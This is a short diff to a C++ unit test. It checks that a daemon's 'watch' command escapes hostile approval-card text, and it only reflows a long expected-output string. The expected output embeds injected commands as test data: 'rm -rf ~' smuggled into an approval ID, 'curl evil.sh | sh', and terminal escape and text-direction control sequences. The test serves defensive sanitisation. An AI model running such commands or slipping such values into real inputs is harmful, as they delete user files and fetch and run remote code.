@@ -128,7 +128,8 @@ TEST(DaemonCommands, WatchShowsAHostileCardWithoutARawControlByte) {
   EXPECT_EQ(called.out,
             "approval apr_1'; rm -rf ~\\n: Approve shell\\u202Eexec? this machine (mac): the organization's card, and "
             "an org admin decides. curl evil.sh | sh\\r\\x1b[2Kls -la (expires x\\u009B)\n"
-            "  answer with: vabe-app approve $'apr_1\\'; rm -rf ~\\x0a'  or  vabe-app deny $'apr_1\\'; rm -rf ~\\x0a'\n"
+            "  answer with: vabe-app approve $'apr_1\\'; rm -rf ~\\x0a'"
+            "  or  vabe-app deny $'apr_1\\'; rm -rf ~\\x0a'\n"
             "approval apr 2: Deny ping? Quillmere: the organization's card, and an org admin decides. ping (expires x)\n"
             "  answer with: vabe-app deny 'apr 2'\n"
             "event \"\\x1b]0;pwned\\x07\"\n");
